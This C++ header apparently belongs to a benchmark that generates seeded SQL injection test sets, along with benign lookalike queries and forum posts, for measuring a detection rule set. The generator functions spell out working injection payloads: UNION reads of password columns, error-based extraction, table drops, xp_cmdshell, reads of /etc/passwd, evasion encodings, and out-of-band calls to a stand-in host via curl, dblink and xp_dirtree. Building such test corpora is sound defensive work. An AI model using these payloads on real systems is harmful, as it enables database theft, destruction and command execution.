#pragma once
// Sets the URL rules have not been written from, generated afresh at every
// run rather than kept as files: injections as people write them and as
// evasion tools rewrite them, and ordinary query values in styles the
// project's own sets do not hold (programming searches, quoted words,
// product titles with operators, boolean searches, multi-line text).
// Everything is drawn from a fixed seed, so a run's figures can be compared.
#include <cctype>
#include <cstdio>
#include <random>
#include <string>
#include <vector>

namespace vorn::bench {

struct Sample {
  std::string value;  // as it goes on the wire, after "q="
  bool one_decoding;  // reaches SQL after one decoding (not double-encoded)
};

class SqliSets {
 public:
  explicit SqliSets(unsigned seed = 1234) : rng_(seed) {}

  // Injections as written by hand: a context breaker, a body, an ending.
  std::vector<Sample> classic(int n) {
    std::vector<Sample> out;
    for (int i = 0; i < n; ++i) out.push_back({encode_light(payload()), true});
    return out;
  }

  // The same injections rewritten as evasion tools rewrite them: blanks as
  // comments or separators, versioned comments, mixed case, BETWEEN and LIKE
  // for comparisons, codes for quotes, doubled or mixed encodings.
  std::vector<Sample> evasion(int n) {
    std::vector<Sample> out;
    for (int i = 0; i < n; ++i) {
      std::string p = payload();
      const int k = 1 + static_cast<int>(rng_() % 3);
      for (int j = 0; j < k; ++j) p = tamper(p);
      bool once = true;
      switch (rng_() % 7) {
        case 0:
          p = encode_light(p);
          break;
        case 1:
          p = encode_all_specials(p);
          break;
        case 2:
          p = encode_every_byte_sometimes(p);
          break;
        case 3:
          p = encode_all_specials(encode_all_specials(p));
          once = false;
          break;
        case 4:
          p = mixed_double(p);
          once = false;
          break;
        case 5:
          p = escaped_initials(encode_light(p));
          break;
        default:
          p = encode_light(p) + "%00";
          break;
      }
      out.push_back({p, once});
    }
    return out;
  }

  // Injections of the families the first sets lack, each drawn afresh from
  // its parts: a quote then arithmetic, conditions without a quote between
  // brackets or functions, dollar quotes, numbers in other notations, stacked
  // statements of PostgreSQL and Oracle, reads of files and hosts, delays,
  // MySQL functions compared, casts, rows added to an INSERT.
  std::vector<Sample> families(int n) {
    std::vector<Sample> out;
    for (int i = 0; i < n; ++i) {
      std::string p = family_payload();
      switch (rng_() % 4) {
        case 0:
          p = encode_all_specials(p);
          break;
        case 1:
          p = random_case(encode_light(p));
          break;
        default:
          p = encode_light(p);
          break;
      }
      out.push_back({p, true});
    }
    return out;
  }

  // Ordinary values that look like those families: selectors and XPath,
  // searches of logs and of papers, spreadsheet formulas, prices, code.
  std::vector<Sample> family_lookalikes(int n) {
    std::vector<Sample> out;
    for (int i = 0; i < n; ++i) out.push_back({form_encode(lookalike_text()), true});
    return out;
  }

  // Posts of a forum or a shop's reviews as a form sends them, 2 to 20 KB:
  // sentences with apostrophes, quoted words and titles, single and double
  // dashes, lists, quoted replies, code blocks, rules of dashes, signatures
  // after "-- " and new lines; every other post now and then with words of
  // SQL in running text (a post about a database, a menu to select from).
  std::vector<Sample> forum_posts(int n) {
    std::vector<Sample> out;
    for (int i = 0; i < n; ++i) out.push_back({form_encode(post(i % 2 == 0)), true});
    return out;
  }

  // Ordinary values in styles the rules were not written from.
  std::vector<Sample> ordinary(int n) {
    std::vector<Sample> out;
    for (int i = 0; i < n; ++i) out.push_back({form_encode(ordinary_text()), true});
    return out;
  }

 private:
  std::mt19937 rng_;
  // A blank a tamper wrote as "+": it stays "+" on the wire, where an
  // operator "+" is escaped.
  static constexpr const char* kPlusBlank = "\x7f";

  std::string pick(std::initializer_list<const char*> xs) { return xs.begin()[rng_() % xs.size()]; }
  std::string pick(std::initializer_list<std::string> xs) { return xs.begin()[rng_() % xs.size()]; }
  std::string num(int max) { return std::to_string(rng_() % max); }
  bool coin(int in = 2) { return rng_() % in == 0; }

  std::string word() {
    return pick({"users", "admin", "members", "accounts", "orders", "foo", "bar", "products", "customers",
                 "news", "login", "t1", "tbl", "wp_users", "jos_users"});
  }
  std::string column() {
    return pick({"password", "pass", "username", "email", "id", "name", "passwd", "pwd"});
  }

  // A context to break out of.
  std::string opener() {
    return pick({"1'", "1\"", "'", "\"", "')", "1')", "1)", "1", "-1", "admin'", "x'", "1'))", "\")",
                 "999999.9", "1\\'", "0'", "a'"});
  }
  std::string condition() {
    const std::string n = num(9000);
    switch (rng_() % 16) {
      case 0:
        return n + "=" + n;
      case 1:
        return "'" + n + "'='" + n;
      case 2:
        return "'a'='a";
      case 3:
        return n + "<>" + std::to_string(std::stoi(n) + 1);
      case 4:
        return "(" + n + ")=(" + n + ")";
      case 5:
        return "true";
      case 6:
        return n;
      case 7:
        return n + " between " + n + " and " + n;
      case 8:
        return "'x' like 'x";
      case 9:
        return n + " in (" + n + ")";
      case 10:
        return "ascii(substring(user(),1,1))>64";
      case 11:
        return "length(database())>" + num(20);
      case 12:
        return "exists(select * from " + word() + ")";
      case 13:
        return n + " rlike " + n;
      case 14:
        return "not " + n + "=" + std::to_string(std::stoi(n) + 1);
      default:
        return "(select count(*) from " + word() + ")>0";
    }
  }
  std::string body() {
    switch (rng_() % 15) {
      case 0:
      case 1:
        return pick({"or", "and", "||", "&&", "xor", "OR", "AND"}) + " " + condition();
      case 2:
        return "union " + pick({"", "all ", "distinct ", "distinctrow "}) + "select " + columns();
      case 3:
        return "union select " + columns() + " from " + word();
      case 4:
        return pick({"union table ", "union all table "}) + word();
      case 5:
        return "union values row(" + num(9) + "," + num(9) + ")";
      case 6:
        return "and " + pick({"extractvalue(1,concat(0x7e,version()))", "updatexml(1,concat(0x7e,user()),1)",
                              "(select 1 from(select count(*),concat(version(),floor(rand(0)*2))x from "
                              "information_schema.tables group by x)a)",
                              "exp(~(select * from(select user())x))"});
      case 7:
        return pick({"and sleep(5)", "or sleep(5)", "and benchmark(5000000,md5(1))", "and if(1=1,sleep(5),0)",
                     "and 1=(select 1 from pg_sleep(5))", "or pg_sleep(5)"});
      case 8:
        return "; " + stacked();
      case 9:
        return coin() ? "order by " + num(30) : pick({"group by 1 having 1=1", "procedure analyse()"});
      case 10:
        return pick({"-'", "='", "<>'", "+0+'", "-0-'", "=0", "+ char(65) + '", "*'", "^'", "|'", "&'"});
      case 11:
        return pick({"and (case when 1=1 then 1 else 0 end)=1", "and 1=(case when (1=1) then 1 else 0 end)"});
      case 12:
        return "and " + pick({"(select @@version)", "@@version=@@version", "database()=database()",
                              "user() like '%'"});
      case 13:
        return "and 1=convert(int,(select top 1 " + column() + " from " + word() + "))";
      default:
        return "or " + pick({"1 in (select @@version)", "elt(1,sleep(1))", "char(97)=char(97)"});
    }
  }
  std::string columns() {
    std::string s;
    const int n = 1 + static_cast<int>(rng_() % 5);
    for (int i = 0; i < n; ++i) {
      if (i) s += ",";
      s += pick({"null", "1", "2", "@@version", "user()", "database()", "concat(username,0x3a,password)",
                 "group_concat(table_name)", "version()", "-sin(1)"});
    }
    return s;
  }
  std::string stacked() {
    const std::string t = word();
    switch (rng_() % 20) {
      case 0:
        return "drop table " + t;
      case 1:
        return "delete " + pick({"", "quick ", "low_priority ", "ignore "}) + "from " + t;
      case 2:
        return "insert into " + t + " values(" + num(99) + ")";
      case 3:
        return "update " + t + " set " + column() + "='x'";
      case 4:
        return "load data infile '/etc/passwd' into table " + t;
      case 5:
        return "handler " + t + " open";
      case 6:
        return "call " + pick({"p", "sp_x", "mysql.x"}) + "()";
      case 7:
        return "rename table " + t + " to x";
      case 8:
        return "attach database '/tmp/x.db' as x";
      case 9:
        return "shutdown";
      case 10:
        return "exec xp_cmdshell 'dir'";
      case 11:
        return "begin shutdown end";
      case 12:
        return "truncate table " + t;
      case 13:
        return "create table x(a int)";
      case 14:
        return "alter table " + t + " add x int";
      case 15:
        return "grant all on *.* to x";
      case 16:
        return "waitfor delay '0:0:5'";
      case 17:
        return "declare @x int";
      case 18:
        return "select " + num(9);
      default:
        return "set @a=" + num(9);
    }
  }
  std::string ending() {
    return pick({"", "", "--", "-- -", "#", "/*", "--+", ";--", "%00", " -- sp_password", "-- a", ";"});
  }
  std::string payload() {
    std::string p = opener();
    const std::string b = body();
    // quote-operator-quote forms stand on their own, glued to the opener
    if (b.size() < 16 && (b[0] == '-' || b[0] == '=' || b[0] == '<' || b[0] == '+' || b[0] == '*' ||
                          b[0] == '^' || b[0] == '|' || b[0] == '&'))
      p = pick({"'", "1'", "'"}) + b;
    else if (b[0] == ';')
      p += b;
    else
      p += (coin(8) && p.back() >= '0' && p.back() <= '9' ? "e0" : " ") + b;
    return p + ending();
  }

  // One evasion rewrite.
  std::string tamper(const std::string& p) {
    switch (rng_() % 9) {
      case 0:
        return replace_blanks(p,
                              pick({"/**/", "/*x*/", "/*!*/", "%09", "%0a",   "%0b",  "%0c",    "%0d",
                                    "%a0",  "+",     "%01",   "%02", "%03",   "%04",  "%05",    "%06",
                                    "%07",  "%08",   "%0e",   "%0f", "--%0a", "#%0a", "%20%20", kPlusBlank}));
      case 1:
        return random_case(p);
      case 2:
        return versioned(p);
      case 3:
        return replace_all(p, "=", " like ");
      case 4:
        return between(p);
      case 5:
        return quotes_as_char(p);
      case 6:
        return replace_blanks(p, "/**/");
      case 7:
        return replace_all(p, "'", "\\'");
      default:
        return random_case(replace_blanks(p, kPlusBlank));
    }
  }
  static std::string replace_all(std::string s, const std::string& from, const std::string& to) {
    for (std::size_t at = 0; (at = s.find(from, at)) != std::string::npos; at += to.size())
      s.replace(at, from.size(), to);
    return s;
  }
  std::string replace_blanks(const std::string& p, const std::string& b) { return replace_all(p, " ", b); }
  std::string random_case(std::string p) {
    for (auto& c : p)
      if (c >= 'a' && c <= 'z' && coin()) c = static_cast<char>(c - 32);
    return p;
  }
  std::string versioned(const std::string& p) {
    std::string out = p;
    for (const char* k : {"union", "select", "from", "and", "or ", "sleep", "where"}) {
      const std::size_t at = out.find(k);
      if (at == std::string::npos) continue;
      const std::string kw = std::string(k).substr(0, std::string(k).find(' '));
      out.replace(at, kw.size(), "/*!" + pick({"", "50000", "12345", "32302"}) + kw + "*/");
    }
    return out;
  }
  std::string between(const std::string& p) {
    const std::size_t eq = p.find('=');
    if (eq == std::string::npos || eq == 0 || p[eq - 1] < '0' || p[eq - 1] > '9') return p;
    std::size_t b = eq;
    while (b > 0 && p[b - 1] >= '0' && p[b - 1] <= '9') --b;
    const std::string n = p.substr(b, eq - b);
    std::size_t e = eq + 1;
    while (e < p.size() && p[e] >= '0' && p[e] <= '9') ++e;
    return p.substr(0, b) + n + " between " + n + " and " + n + p.substr(e);
  }
  std::string quotes_as_char(const std::string& p) {
    std::string out = replace_all(p, "'a'='a", "char(97)=char(97)");
    out = replace_all(out, "'x' like 'x", "concat(char(120))like concat(char(120))");
    return replace_all(out, "'/etc/passwd'", "0x2f6574632f706173737764");
  }

  static std::string hex(unsigned char c) {
    char b[4];
    std::snprintf(b, sizeof b, "%%%02X", c);
    return b;
  }
  // What a browser would encode: blanks as "+", reserved characters as escapes.
  static std::string encode_light(const std::string& p) {
    std::string out;
    for (std::size_t i = 0; i < p.size(); ++i) {
      const unsigned char c = p[i];
      if (c == '%' && i + 2 < p.size() + 1 && std::isxdigit(static_cast<unsigned char>(p[i + 1])))
        out += c;
      else if (c == ' ' || c == 0x7f)
        out += '+';
      else if (c == '&' || c == '#' || c == '+' || c == '=' || c < 0x20)
        out += hex(c);
      else
        out += static_cast<char>(c);
    }
    return out;
  }
  static std::string encode_all_specials(const std::string& p) {
    std::string out;
    for (unsigned char c : p)
      out += std::isalnum(c) || c == '_' || c == '.' ? std::string(1, static_cast<char>(c))
             : c == 0x7f                             ? "+"
                                                     : hex(c);
    return out;
  }
  std::string encode_every_byte_sometimes(const std::string& p) {
    std::string out;
    for (std::size_t i = 0; i < p.size(); ++i) {
      const unsigned char c = p[i];
      if (c == '%' && i + 2 < p.size() && std::isxdigit(static_cast<unsigned char>(p[i + 1]))) {
        out += p.substr(i, 3);
        i += 2;
      } else if (c == 0x7f) {
        out += '+';
      } else if (coin(3) || !std::isalnum(c)) {
        out += hex(c);
      } else {
        out += static_cast<char>(c);
      }
    }
    return out;
  }
  std::string mixed_double(const std::string& p) {
    std::string out;
    for (unsigned char c : p)
      out += std::isalnum(c) ? std::string(1, static_cast<char>(c))
             : c == 0x7f     ? "+"
                             : (coin() ? "%25" + hex(c).substr(1) : hex(c));
    return out;
  }
  // Keywords with their first letter escaped: %55nion %53elect.
  std::string escaped_initials(const std::string& p) {
    std::string out;
    bool at_start = true;
    for (unsigned char c : p) {
      const bool letter = std::isalpha(c);
      out += letter && at_start && coin() ? hex(c) : std::string(1, static_cast<char>(c));
      at_start = !letter && !std::isdigit(c);
    }
    return out;
  }
  // As an HTML form sends a value.
  static std::string form_encode(const std::string& s) {
    std::string out;
    for (unsigned char c : s) {
      if (std::isalnum(c) || c == '-' || c == '_' || c == '.' || c == '*')
        out += static_cast<char>(c);
      else if (c == ' ')
        out += '+';
      else
        out += hex(c);
    }
    return out;
  }

  std::string func() {
    return pick({"ascii", "ord", "length", "char_length", "unicode", "hex", "crc32", "bit_length", "abs", "floor"});
  }
  std::string inner() {
    return func() + "(" + pick({"substring", "substr", "mid"}) + "(" + column() + "," + num(20) + ",1))";
  }
  std::string family_payload() {
    const std::string n = num(100), m = num(100);
    switch (rng_() % 10) {
      case 0:  // a quote, then arithmetic on a bracket or a function
        return pick({"x'", "foo'", "1'", "a'"}) + pick({" + ", "-", " * ", " / ", "+"}) +
               pick({"(1/" + inner() + "-" + num(9) + ")", "(select " + n + ")", inner() + "-" + num(9),
                     "(" + n + "*" + inner() + ")"}) +
               pick({"--", "#", "-- -", ";--"});
      case 1: {  // a condition without a quote between brackets, functions or sums
        const std::string lhs = pick({"(" + n + ")", "(-" + n + ")", func() + "(" + n + ")", n + "+" + m});
        const std::string rhs = pick({"(" + m + ")", "(-" + m + ")", func() + "(" + m + ")", m + "-" + n});
        return pick({"HOPE", "x", word(), "abc"}) + " " + pick({"AND", "OR", "and", "&&", "||"}) + " " + lhs +
               pick({"=", "<>", ">", "<"}) + rhs;
      }
      case 2: {  // PostgreSQL's dollar quotes
        const std::string tag = pick({"$$", "$x$", "$q$", "$body$"});
        return pick({"1 and " + tag + "a" + tag + "=" + tag + "a" + tag, "' || " + tag + n + tag + " || '",
                     "1 or " + tag + "x" + tag + "<>" + tag + "y" + tag,
                     "1; do " + tag + "begin perform pg_sleep(" + num(9) + "); end" + tag + "--"});
      }
      case 3: {  // numbers in other notations
        const std::string x = pick({n + ".e1", n + "e0", "0x" + std::to_string(10 + rng_() % 80), "." + n + "e1",
                                    "0b101", n + "."});
        return pick({"1' and " + x + ">" + m, "' or " + x + "=" + x + "--", "1 order by " + x,
                     "x' or " + x + " like " + x + "#"});
      }
      case 4:  // stacked statements of PostgreSQL and Oracle
        return "1" + pick({"", "'", ")"}) + "; " +
               pick({"declare v number; begin null; end;--", "declare c cursor; begin open c; end;",
                     "prepare q as select " + n + "--", "do $$begin perform pg_sleep(5); end$$--",
                     "create or replace function f() returns int as $$select 1$$ language sql--",
                     "copy t from program 'id'--", "copy (select '') to program 'curl x.test'--",
                     "do sleep(" + num(9) + ")"});
      case 5:  // reads of files and requests to other hosts
        return pick({"1", "1'", "x"}) + " and 1=" +
               pick({"(select 1 from xp_dirtree('\\\\x.test\\a'))", "dblink_connect('host=x.test')",
                     "(select lo_import('/etc/passwd'))", "length(pg_read_file('/etc/passwd'))",
                     "utl_file.fopen('/tmp','x','r')", "dbms_ldap.init('x.test',80)",
                     "(select 1 from openrowset('SQLOLEDB','x';'y';'z','select 1'))",
                     "length(httpuritype('http://x.test').getclob())"}) +
               pick({"", "--", "#"});
      case 6:  // delays of other databases
        return pick({"1", "1'", "1)"}) + " and " +
               pick({"1=dbms_pipe.receive_message(('x')," + num(9) + ")", "randomblob(" + n + "000000)",
                     "pg_sleep_for('" + num(9) + " seconds') is null", "1=dbms_session.sleep(" + num(9) + ")",
                     "1 rlike sleep(" + num(9) + ")"}) +
               pick({"", "--", "#"});
      case 7:  // MySQL functions compared
        return pick({"", "1 and ", "x' and ", "1) and "}) +
               pick({"interval(" + n + ",1,2)=" + num(3), "field(" + n + "," + n + ")=1",
                     "find_in_set(" + n + ",'1,2')>0", "strcmp('a','b')=0", "locate('a','abc')=1",
                     "greatest(" + n + "," + m + ")=" + n, "make_set(1,'a')='a'"}) +
               pick({"", "--", "#"});
      case 8:  // casts
        return pick({"", "1 and ", "' or "}) +
               pick({"current_user::int>0", "version()::int=1", "(select user)::text='x'", "'1'::int=1",
                     n + "::numeric=" + n}) +
               pick({"", "--", "#"});
      default:  // rows added to an INSERT
        return pick({"x", "1", "a", "test"}) + "'),('" + pick({"admin", "root", "x"}) + "','" +
               pick({"pwned", "123", "x"}) + "'" + pick({"", "," + num(9)}) + ")" + pick({"--", "-- -", "#", ";--"});
    }
  }
  std::string lookalike_text() {
    switch (rng_() % 8) {
      case 0:  // XPath and CSS selectors
        return pick({"//span[text()='Add to cart' or text()='Buy now']", "//a[contains(@href,'login')]",
                     "div.item[data-id='12'] > a", "input[type='checkbox']:checked + label",
                     "//tr[td[1]='" + num(99) + "']/td[2]", "ul > li:nth-child(2n+1)"});
      case 1:  // log searches
        return pick({"status:500 AND path:\"/api/orders\"", "level=\"error\" OR level=\"fatal\"",
                     "host:web-" + num(9) + " AND NOT msg:\"timeout\"", "source=\"nginx\" | stats count by uri",
                     "(status>=500) AND (latency_ms>" + num(900) + ")"});
      case 2:  // searches of papers
        return pick({"TI=(\"machine learning\" AND \"health\")", "author:\"O'Neil\" AND year:[2010 TO 2020]",
                     "(covid OR sars) AND vaccine*", "AU=Smith AND PY=2019-2023", "\"deep learning\" NOT survey"});
      case 3:  // spreadsheet formulas
        return pick({"='It''s'&\" \"&D102", "=IF(A2='yes',1,0)", "=SUM(B2:B10)-C1", "=CONCAT(A1,\" \",B1)",
                     "=VLOOKUP(A2,Sheet2!A:B,2,FALSE)", "=A1*(1+B1)", "=COUNTIF(C:C,\">\"&" + num(99) + ")"});
      case 4:  // reviews with signs
        return pick({"'-' great product", "5/5 -- would buy again", "'+' fast delivery '-' pricey",
                     "A+++ seller!!!", "\"meh\" - 2/5"});
      case 5:  // prices, sums and codes
        return pick({"price $5 and $6 = $11", "save $$ on $$ deals", "1e6 or 1e7 rows?", "0x1F vs 0x20",
                     "std::int8_t vs int", "C++ std::string::npos", "(a+b)*(c-d)=e"});
      case 6:  // titles and lists with brackets
        return pick({"\"Rush\" - (1999 edition)", "[('a'), ('b')]", "tom and (jerry) 1992",
                     "rock and roll (1950s)", "\"Pride and Prejudice\" (1813)", "the interval (9 to 5) shift"});
      default:  // how-tos that name SQL
        return pick({"how to declare a variable in pl/sql", "postgres copy from csv", "mysql interval function",
                     "create or replace view syntax", "dbms_output.put_line example", "pg_sleep vs sleep"});
    }
  }

  std::string post_sentence(bool sql_words = true) {
    std::string s = pick({"I think", "Honestly", "Well", "So", "My wife says", "The manual says", "Yes", "No",
                          "Quick update", "FWIW", "Funny enough", "In my experience"});
    s += pick({" the ", " that ", " ", " this "});
    s += pick({"new firmware", "old model", "seller", "shop's return policy", "'pro' version", "\"premium\" plan",
               "blue one", "2nd gen", "battery", "o'clock train", "guy's answer"});
    s += pick({" is ", " isn't ", " was ", " won't be ", " can't be ", " looks "});
    s += pick({"great", "fine - mostly", "ok -- not great", "\"good enough\"", "'meh'", "better than 1 or 2 others",
               "worse and slower", "the best -- by far", "10/10", "about 3-4 hours", "\"as described\" and 'on time'"});
    if (!sql_words) {
      if (coin(3))
        s += pick({", and ", ", or ", " - ", " -- ", " (", "; "}) +
           pick({"don't ask why", "it's 5'11\" tall", "they said 'no'", "see \"FAQ\" below", "price was $20-30",
                 "o'reilly's book", "X or Y", "A and B", "it's 'fine'", "we're 'in' -- or 'out'?"});
    } else if (coin(3)) {
      s += pick({", and ", ", or ", " - ", " -- ", " (", "; "}) +
           pick({"don't ask why", "it's 5'11\" tall", "they said 'no'", "see \"FAQ\" below", "price was $20-30",
                 "o'reilly's book", "X or Y", "A and B", "it's 'fine'", "I'd select the size from the menu first",
                 "select 'large' -- then order", "(select one) or two", "order by price -- cheapest first",
                 "group by colour, having 2 of each", "we're 'in' -- or 'out'?",
                 "try 'select name from users where id = 5'", "can't decide: 'A' -- 'B' -- or 'C'"});
    }
    return s + pick({".", "!", "?", "...", " :)", " -", ""});
  }
  // Code as posts quote it in a block: comments, strings, operators, dashes.
  std::string code_block() {
    return "[code]\r\n" +
           pick({"function f(x) {\r\n  // the sum\r\n  return x.reduce((a, b) => a + b, 0);\r\n}",
                 "for (int i = 0; i < n; ++i) {\r\n    if (a[i] == '-') continue; /* skip dashes */\r\n    out += a[i];\r\n}",
                 "def load(path):\r\n    # read it\r\n    with open(path) as f:\r\n        return [l for l in f if l != '--']",
                 "$ ls -la /var/www --color=auto\r\n$ grep -rn \"error\" /var/log/apache2/ | tail -n 20",
                 "<div class=\"post\" id='p1'>\r\n  <a href=\"/t?id=3\">next</a> <!-- old -->\r\n</div>",
                 "if ($row['status'] === 'done' && $count > 1) {\r\n    echo \"It's done -- \" . $count;\r\n}",
                 "x = {'a': 1, \"b\": [1, 2, 3]}  # a dict\r\nprint(x.get('a', -1) >= 0)",
                 "[server]\r\nport = 8080 ; the default\r\nname = \"main\" # quoted"}) +
           "\r\n[/code]";
  }
  // A post of 2 to 20 KB: a quoted reply, paragraphs, lists, code blocks,
  // rules of dashes, a signature after "-- ".
  std::string post(bool sql_words) {
    const std::size_t target = 2048 + rng_() % (18 * 1024);
    std::string p;
    if (coin(3))
      p += "[quote=\"" + pick({"Anna", "Mike O'Neil", "J.-P.", "d'Artagnan", "xX_gamer_Xx"}) + "\"]" + post_sentence(sql_words) +
           " " + post_sentence(sql_words) + "[/quote]\r\n";
    if (coin(4)) p += "> \"" + post_sentence(sql_words) + "\"\r\n\r\n";
    p += post_sentence(sql_words);
    while (p.size() < target) {
      switch (rng_() % 12) {
        case 0:
          p += "\r\n" + code_block() + "\r\n";
          break;
        case 1:
          p += "\r\n- " + post_sentence(sql_words);
          break;
        case 2:
          p += "\r\n\r\n" + post_sentence(sql_words);
          break;
        case 3:
          p += "\r\n" + std::string(3 + rng_() % 30, pick({"-", "=", "*"})[0]) + "\r\n";
          break;
        default:
          p += " " + post_sentence(sql_words);
      }
    }
    if (coin(2)) p += "\r\n-- \r\n" + pick({"Anna", "Mike O'Neil", "J.-P.", "\"Sam\""});
    return p;
  }

  std::string ordinary_text() {
    std::string t = ordinary_core();
    switch (rng_() % 6) {
      case 0:
        return pick({"how to ", "best ", "why ", "cheap ", "help: "}) + t;
      case 1:
        return t + pick({" 2024", " tutorial", " example", " reddit", " review", " pdf"});
      default:
        return t;
    }
  }
  std::string ordinary_core() {
    switch (rng_() % 12) {
      case 0:  // questions on a programming site
        return pick({"python", "javascript", "bash", "c++", "java", "ruby", "php", "go"}) + " " +
               pick({"\"or\" operator", "'and' vs &&", "difference between 'is' and '=='", "\"not in\" list",
                     "string 'like' match", "'select' element change event", "ternary ? : or if else",
                     "null coalescing ?? vs ||", "union of two sets", "sleep(1) in loop",
                     "char(10) newline"});
      case 1:  // words quoted in running text
        return pick({"the word 'and'", "the word \"or\" in titles", "use of 'or' vs 'nor'", "'either' 'or'",
                     "when to use 'and' or 'but'", "is 'select' a verb", "\"and\" at the start of a sentence",
                     "meaning of 'union' in history", "how to pronounce 'drop'"});
      case 2:  // product titles with quoted parts and operators
        return "\"" + pick({"WILD OLIVE", "BLUE MOON", "RED APPLE", "Green Tea"}) + "\" " +
               pick({"+", "-", "*", "&", "x"}) + " \"" +
               pick({"YELLOW CHERRIES", "SUNSET", "LEMON", "Mint"}) + "\" " + num(500) + "ml";
      case 3:  // database help searches in words
        return pick({"database() returns null", "select count(*) from users group by country",
                     "mysql version() function", "user() vs current_user()", "how to use sleep() in mysql",
                     "order by 2 columns desc", "select distinct values from two columns",
                     "insert into table from select", "update join mysql", "drop table if exists syntax",
                     "delete from table where id in list", "left join vs union",
                     "group by having count > 1"});
      case 4:  // boolean search syntax
        return "\"" + pick({"red shoes", "climate change", "machine learning"}) + "\" " +
               pick({"-nike", "OR adidas", "AND \"size 42\"", "NOT cheap", "-\"second hand\""});
      case 5:  // arithmetic and comparisons written by pupils
        return pick({"2+2=4", "x<y and y<z", "3*4-1=11", "is 0.1+0.2=0.3", "a=b or b=c", "1/3 = 0.333",
                     "5 > 3 or 2 < 1", "(a+b)^2 = a^2+2ab+b^2"});
      case 6:  // multi-line text from a textarea
        return pick({"Hello,\r\nI'd like to order 2 boxes.\r\nThanks", "Line one;\r\nline two -- with a dash",
                     "Dear team,\n\nplease call me back.\n-- \nAnna", "Address:\r\n12 Main St.\r\nApt #4"});
      case 7:  // titles and citations
        return pick({"\"Pride and Prejudice\" - Jane Austen", "'Romeo and Juliet' act 1",
                     "Tom & Jerry's \"best of\"", "\"War and Peace\" or \"Anna Karenina\"",
                     "Ocean's 8 vs Ocean's 11", "'Til Death Do Us Part", "\"1984\" by Orwell -- review"});
      case 8:  // file names and commands
        return pick({"report_2024-05 (final).pdf", "rm -rf node_modules && npm i", "git log --oneline -5",
                     "ls -la | grep '.conf'", "C:\\Users\\me\\file.txt", "SELECT.exe download",
                     "find . -name '*.php' -delete"});
      case 9:  // chat and reviews
        return pick({"5 stars!!! would buy again :)", "not bad... 3/5", "it's ok -- nothing special",
                     "worst purchase ever >:(", "love it <3", "10/10 & fast delivery",
                     "size runs small; order 1 up"});
      case 10:  // names, addresses, codes
        return pick({"O'Connor & Sons Ltd.", "D'Angelo, Maria", "St. John's Wood", "N°12 rue de l'Église",
                     "ISBN 978-3-16-148410-0", "ref #A-1023/24", "Order-ID: 77-0012"});
      default:  // short keyword queries with signs
        return pick({"c# or f#", "+1 phone", "-20% sale", "\"quoted\"", "'single'", "a=1", "1=1 meaning"});
    }
  }
};

}  // namespace vorn::bench
